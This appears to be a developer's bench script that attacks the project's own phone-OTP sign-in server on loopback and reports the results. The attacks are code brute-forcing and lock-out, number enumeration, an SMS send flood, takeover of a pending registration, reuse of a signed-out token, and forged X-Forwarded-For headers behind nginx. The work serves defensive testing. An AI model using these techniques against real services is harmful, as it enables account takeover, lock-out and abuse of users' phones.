// A stranger against the sign-in of a real server process, from several
// loopback addresses, with parallel requests. Not a test: it prints what each
// attack achieved. `npx tsx bench/signin-attack.ts` from server/ (SQLite), with
// DATABASE_URL for PostgreSQL; ATTACK_SERVER_DIR runs it against another
// checkout's server/ (an older commit, for the figures before).
import { spawn, type ChildProcess } from 'node:child_process';
import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';

/**
 * A relative ATTACK_SERVER_DIR is resolved against the current directory. The result becomes the
 * child's working directory, so `src/main.ts` and `tsx` are looked up from there.
 */
const SERVER_DIR = path.resolve(
  process.env.ATTACK_SERVER_DIR ?? path.join(import.meta.dirname, '..'),
);
const NGINX = '/usr/sbin/nginx';
/**
 * Differs from SIGN_UP_IP, so the number's holder comes back from an address that the server has
 * not seen sign up.
 */
const VICTIM_IP = '127.0.0.9';
const ATTACKERS = ['127.0.0.2', '127.0.0.3', '127.0.0.4'];
// Each attack from addresses of its own, so that one's limits do not stop the next.
const SIGN_UP_IP = '127.0.0.10';
const ENUMERATOR = '127.0.0.6';
const FLOODERS = ['127.0.0.11', '127.0.0.12', '127.0.0.13'];
const STRANGER = '127.0.0.5';

type Answer = { status: number; body: Record<string, unknown> };

/**
 * Sends one request and resolves with whatever status comes back, refusals included; it rejects on
 * a connection error. The path picks the method: `/is-active` goes out as a GET, other paths as a
 * POST.
 */
const post = (
  port: number,
  from: string,
  urlPath: string,
  body: unknown,
  headers: Record<string, string> = {},
): Promise<Answer> =>
  new Promise((resolve, reject) => {
    const payload = body === undefined ? '' : JSON.stringify(body);
    // `localAddress` binds the source address, which is how one process appears to the server as
    // several clients. `agent: false` opens a fresh connection per request instead of reusing a
    // pooled one.
    const request = http.request(
      {
        host: '127.0.0.1',
        port,
        localAddress: from,
        method: urlPath.startsWith('/is-active') ? 'GET' : 'POST',
        path: urlPath,
        agent: false,
        headers: { 'content-type': 'application/json', ...headers },
      },
      (response) => {
        let text = '';
        response.setEncoding('utf8');
        response.on('data', (chunk: string) => (text += chunk));
        response.on('end', () => {
          let parsed: Record<string, unknown> = {};
          // A body that is not JSON, an empty one included, is kept under `text`, so an unexpected
          // answer still counts by its status.
          try {
            parsed = JSON.parse(text) as Record<string, unknown>;
          } catch {
            parsed = { text };
          }
          resolve({ status: response.statusCode ?? 0, body: parsed });
        });
      },
    );
    request.on('error', reject);
    request.end(urlPath.startsWith('/is-active') ? undefined : payload);
  });

/**
 * Runs `count` calls in batches of `width`; a batch starts when the whole previous one has
 * finished. 45 calls at width 15 make three batches, and `Math.min` shortens a last batch that
 * does not fill up. Results keep index order, and one rejected call rejects the whole run.
 */
const parallel = async <T>(count: number, width: number, run: (index: number) => Promise<T>) => {
  const results: T[] = [];
  for (let start = 0; start < count; start += width)
    results.push(
      ...(await Promise.all(
        Array.from({ length: Math.min(width, count - start) }, (_, i) => run(start + i)),
      )),
    );
  return results;
};

/**
 * Integer-like keys are listed in ascending order, so statuses 429, 200, 200 give `2×200 1×429`
 * whatever order the answers came in.
 */
const tally = (answers: Answer[]) => {
  const counts: Record<number, number> = {};
  for (const answer of answers) counts[answer.status] = (counts[answer.status] ?? 0) + 1;
  return Object.entries(counts)
    .map(([status, n]) => `${n}×${status}`)
    .join(' ');
};

/**
 * The random start makes it less likely that a run against a database that outlives it meets
 * numbers from an earlier run. Within a run the counter keeps numbers distinct: a seed of 5 gives
 * 97461000005, the next call 97461000006.
 */
let phoneSeed = Math.floor(Math.random() * 1_000_000);
const newPhone = () => `9746${String(1_000_000 + (phoneSeed++ % 8_000_000)).padStart(7, '0')}`;

type Started = { child: ChildProcess; port: number; outbox: string; dir: string };

/**
 * Resolves once the child prints its listening line, from which the port is read, since PORT 0
 * lets the system choose one. The caller's `env` is spread last and so overrides the settings
 * here, which in turn override the inherited environment.
 */
const startServer = (env: NodeJS.ProcessEnv): Promise<Started> =>
  new Promise((resolve, reject) => {
    const dir = mkdtempSync(path.join(tmpdir(), 'zarnel-attack-'));
    const outbox = path.join(dir, 'outbox.jsonl');
    const child = spawn(process.execPath, ['--import', 'tsx', 'src/main.ts'], {
      cwd: SERVER_DIR,
      env: {
        ...process.env,
        PORT: '0',
        DATA_DIR: dir,
        OTP_OUTBOX: outbox,
        LOG_LEVEL: 'warn',
        ...env,
      },
      stdio: ['ignore', 'pipe', 'pipe'],
    });
    let output = '';
    // Output arrives in arbitrary chunks, so the pattern is matched against all the text so far,
    // and the `m` flag lets the line stand after others. Further matches change nothing, as the
    // promise is already settled.
    const read = (chunk: Buffer) => {
      output += chunk.toString();
      const match = /^listening on http:\/\/[^:]+:(\d+)$/m.exec(output);
      if (match?.[1]) resolve({ child, port: Number(match[1]), outbox, dir });
    };
    child.stdout.on('data', read);
    // Reading stderr also keeps its pipe from filling up, which could block the child. The text
    // ends up in the error below.
    child.stderr.on('data', (chunk: Buffer) => (output += chunk.toString()));
    // Matters for a child that exits before it listens. After that the promise is settled, so the
    // exit caused by `stopServer` has no effect here.
    child.once('exit', (code) => reject(new Error(`server exited with ${code}:\n${output}`)));
  });

/**
 * The exit listener is attached before the signal is sent, so the event cannot be missed. The
 * directory goes last, because the running server keeps its data and outbox there.
 */
const stopServer = async (server: Started) => {
  const exited = new Promise((resolve) => server.child.once('exit', resolve));
  server.child.kill('SIGTERM');
  await exited;
  rmSync(server.dir, { recursive: true, force: true });
};

/**
 * Reads the whole outbox again on each call, one JSON entry per line in file order. No file yet
 * means no codes, and `filter(Boolean)` drops the empty piece after the final newline. Without
 * `phone` it returns the entries of all numbers.
 */
const codesSent = (server: Started, phone?: string): { phone: string; code: string }[] => {
  if (!existsSync(server.outbox)) return [];
  return readFileSync(server.outbox, 'utf8')
    .split('\n')
    .filter(Boolean)
    .map((line) => JSON.parse(line) as { phone: string; code: string })
    .filter((entry) => phone === undefined || entry.phone === phone);
};
/**
 * With no entry for the number this gives an empty string, so the request that uses it still goes
 * out and its refusal shows in the figures.
 */
const lastCode = (server: Started, phone: string) => codesSent(server, phone).at(-1)?.code ?? '';

/**
 * Gives a four-digit code that differs from `code` for any `i` below 9999; the callers stay under
 * 300. `0042` with `i` 0 becomes `0043`, and `9999` wraps round to `0000`.
 */
const wrong = (code: string, i: number) => String((Number(code) + 1 + i) % 10_000).padStart(4, '0');

const report = (line: string) => process.stdout.write(`${line}\n`);

/**
 * A label for the output. The server picks up DATABASE_URL itself through the environment that
 * `startServer` passes on.
 */
const engine = process.env.DATABASE_URL ? 'PostgreSQL' : 'SQLite';
report(`server: ${SERVER_DIR} on ${engine}`);

// --- straight to the server, client addresses from the socket -----------------

const server = await startServer({});
const { port } = server;
try {
  // A registered victim, signed up earlier (from another network than today's).
  const victim = newPhone();
  await post(port, SIGN_UP_IP, '/auth/register', {
    user_phone: victim,
    full_name_en: 'Victim',
    full_name_ar: 'ضحية',
    user_type: 'individual',
  });
  const signedUp = await post(port, SIGN_UP_IP, '/auth/verfiy-phone', {
    phone: victim,
    otp: lastCode(server, victim),
  });
  const token = String(signedUp.body.token);

  // An owner registers a number and is waiting for the code.
  const pending = newPhone();
  await post(port, VICTIM_IP, '/auth/register', {
    user_phone: pending,
    full_name_en: 'Owner',
    full_name_ar: 'مالك',
    user_type: 'individual',
  });
  // Read now, because a later registration of the same number may add a newer entry, which
  // `lastCode` would then return instead.
  const ownersCode = lastCode(server, pending);
  // Past every per-phone interval of the sign-up and the registration.
  await new Promise((done) => setTimeout(done, 31_000));

  // 1. Lock-out: each attacker address asks for the victim's code and guesses wrong, in parallel.
  const asks = await parallel(ATTACKERS.length * 30, 30, (i) =>
    post(port, ATTACKERS[i % ATTACKERS.length] ?? '', '/auth/login', { user_phone: victim }),
  );
  // The remainder rotates through the three addresses, so each sends 100 guesses and all of them
  // take part in every batch. The codes tried run from `0001` to `0300`.
  const guesses = await parallel(ATTACKERS.length * 100, 50, (i) =>
    post(port, ATTACKERS[i % ATTACKERS.length] ?? '', '/auth/verfiy-phone', {
      phone: victim,
      otp: wrong('0000', i),
    }),
  );
  const ownLogin = await post(port, VICTIM_IP, '/auth/login', { user_phone: victim });
  // If the login above sent nothing, this is the newest code from before it, or an empty string.
  const ownCode = lastCode(server, victim);
  // More wrong guesses while the victim's code is live.
  const during = await parallel(ATTACKERS.length * 100, 50, (i) =>
    post(port, ATTACKERS[i % ATTACKERS.length] ?? '', '/auth/verfiy-phone', {
      phone: victim,
      otp: wrong(ownCode, i),
    }),
  );
  // Sent after the second wave of wrong guesses, so its status shows whether those guesses cost
  // the owner the code.
  const ownVerify = await post(port, VICTIM_IP, '/auth/verfiy-phone', {
    phone: victim,
    otp: ownCode,
  });
  // The count of codes sent covers all outbox entries for this number, so one from the sign-up is
  // included.
  report(
    `lock-out, 3 addresses: ${asks.length} code requests (${tally(asks)}), ${guesses.length + during.length} wrong guesses (${tally([...guesses, ...during])}); ` +
      `victim's own login ${ownLogin.status} ${JSON.stringify(ownLogin.body)}, its code ${ownVerify.status}; ` +
      `codes sent to the victim: ${codesSent(server, victim).length}`,
  );

  // 2. Enumeration: 3000 lookups of unknown numbers from one address, 50 at a time.
  const started = process.hrtime.bigint();
  const lookups = await parallel(3000, 50, () =>
    post(port, ENUMERATOR, '/auth/login', { user_phone: newPhone() }),
  );
  // The subtraction is done on nanosecond bigints and converted afterwards, which keeps it exact;
  // dividing by 1e6 gives milliseconds.
  const lookupMs = Number(process.hrtime.bigint() - started) / 1e6;
  // Asked from the same address straight after the lookups, to show how the server treats that
  // address by then.
  const known = await post(port, ENUMERATOR, '/auth/login', { user_phone: victim });
  report(
    `enumeration, one address: 3000 unknown numbers in ${lookupMs.toFixed(0)} ms: ${tally(lookups)} ` +
      `(isValid false: ${lookups.filter((answer) => answer.body.isValid === false).length}); a registered number then: ${known.status}`,
  );

  // 3. Codes sent: 300 registrations of new numbers from each of three addresses, in parallel.
  const before = codesSent(server).length;
  const registrations = await parallel(900, 60, (i) =>
    post(port, FLOODERS[i % FLOODERS.length] ?? '', '/auth/register', {
      user_phone: newPhone(),
      full_name_en: 'Spam',
      user_type: 'individual',
    }),
  );
  // Subtracting `before` leaves out the codes of the earlier steps, which share this outbox.
  report(
    `send flood, 3 addresses × 300 registrations: ${tally(registrations)}; codes sent ${codesSent(server).length - before}`,
  );

  // 4. The pending registration, registered again by a second client.
  const takeover = await post(port, STRANGER, '/auth/register', {
    user_phone: pending,
    full_name_en: 'Stranger',
    full_name_ar: 'غريب',
    company_name_en: 'Takeover Co',
    company_name_ar: 'شركة',
    user_type: 'business',
    commercial_registeration: '99999',
  });
  // The owner types the newest code on their phone, and if refused their own.
  const newest = await post(port, VICTIM_IP, '/auth/verfiy-phone', {
    phone: pending,
    otp: lastCode(server, pending),
  });
  // Reusing the same object when the newest code worked lets the report tell by identity that the
  // second attempt was not needed.
  const own =
    newest.status === 200
      ? newest
      : await post(port, VICTIM_IP, '/auth/verfiy-phone', { phone: pending, otp: ownersCode });
  // The type and name show whose details the account ended up with: individual "Owner" or business
  // "Stranger". If both codes were refused, there is normally no user and the report prints
  // `undefined`.
  const user = own.body.user as Record<string, unknown> | undefined;
  report(
    `pending registration: the stranger's register ${takeover.status}; the owner with the newest code ${newest.status}, with their own ${own === newest ? '(not needed)' : own.status}: account ${String(user?.user_type)} "${String(user?.full_name_en)}"`,
  );

  // 5. Sign-out.
  const userId = String((signedUp.body.user as { user_id: number }).user_id);
  const out = await post(port, SIGN_UP_IP, '/auth/logout', undefined, {
    authorization: `Bearer ${token}`,
  });
  // Repeats the token that was just signed out, so the status tells whether the server still
  // accepts it.
  const after = await post(port, SIGN_UP_IP, `/is-active?user_id=${userId}`, undefined, {
    authorization: `Bearer ${token}`,
  });
  report(
    `sign-out: ${out.status} ${JSON.stringify(out.body)}; the token afterwards: ${after.status}`,
  );
} finally {
  // Also runs when a step throws, which would otherwise leave the child process and its directory
  // behind.
  await stopServer(server);
}

// --- behind nginx with TRUST_PROXY=1: forged X-Forwarded-For -----------------

const freePort = (): Promise<number> =>
  new Promise((resolve) => {
    // nginx needs a concrete number in its configuration, so the system picks a port here, and the
    // probe is closed before the number is handed on.
    const probe = net.createServer();
    probe.listen(0, '127.0.0.1', () => {
      const address = probe.address();
      probe.close(() => resolve(typeof address === 'object' && address ? address.port : 0));
    });
  });

const accepts = (target: number): Promise<boolean> =>
  new Promise((resolve) => {
    const socket = net.connect({ host: '127.0.0.1', port: target });
    socket.on('connect', () => {
      socket.destroy();
      resolve(true);
    });
    socket.on('error', () => resolve(false));
  });

if (!existsSync(NGINX)) {
  report(`proxy: ${NGINX} is not installed; skipped`);
} else {
  const proxied = await startServer({ TRUST_PROXY: '1' });
  const dir = mkdtempSync(path.join(tmpdir(), 'zarnel-attack-nginx-'));
  const sites = {
    'X-Forwarded-For $remote_addr': 0,
    'X-Forwarded-For $proxy_add_x_forwarded_for': 0,
  };
  for (const site of Object.keys(sites) as (keyof typeof sites)[]) sites[site] = await freePort();
  // `daemon off` keeps nginx as the spawned child, so that it can be signalled and waited for. The
  // pid, log and temporary paths all lie in `dir`, so the system's own nginx directories are not
  // needed.
  writeFileSync(
    path.join(dir, 'nginx.conf'),
    `daemon off; worker_processes 1; pid ${dir}/nginx.pid; error_log ${dir}/error.log;
     events { worker_connections 256; }
     http { access_log off; client_body_temp_path ${dir}/b; proxy_temp_path ${dir}/p;
       fastcgi_temp_path ${dir}/f; uwsgi_temp_path ${dir}/u; scgi_temp_path ${dir}/s;
       ${Object.entries(sites)
         .map(
           ([header, listen]) =>
             `server { listen 127.0.0.1:${listen}; location / { proxy_pass http://127.0.0.1:${proxied.port}; proxy_set_header ${header}; } }`,
         )
         .join('\n')} }`,
  );
  const nginx = spawn(NGINX, ['-p', dir, '-c', `${dir}/nginx.conf`, '-e', `${dir}/error.log`], {
    stdio: 'ignore',
  });
  try {
    // Polls the first site's port every 20 ms for up to ten seconds. If nginx never comes up, the
    // loop ends and the first request fails with a connection error.
    const until = Date.now() + 10_000;
    while (!(await accepts(Object.values(sites)[0] ?? 0)) && Date.now() < until)
      await new Promise((done) => setTimeout(done, 20));
    let client = 7;
    for (const [site, listen] of Object.entries(sites)) {
      const from = `127.0.0.${client++}`;
      const before = codesSent(proxied).length;
      const answers = await parallel(45, 15, (i) =>
        post(
          listen,
          from,
          '/auth/register',
          { user_phone: newPhone(), full_name_en: 'Forged', user_type: 'individual' },
          { 'x-forwarded-for': `203.0.${Math.floor(i / 250)}.${i % 250}` },
        ),
      );
      report(
        `nginx "${site}", TRUST_PROXY=1, one client with 45 made-up headers: ${tally(answers)}; codes sent ${codesSent(proxied).length - before}`,
      );
    }
  } finally {
    // nginx is stopped before its directory is removed, and the server behind it goes last.
    const exited = new Promise((resolve) => nginx.once('exit', resolve));
    nginx.kill('SIGTERM');
    await exited;
    rmSync(dir, { recursive: true, force: true });
    await stopServer(proxied);
  }
}
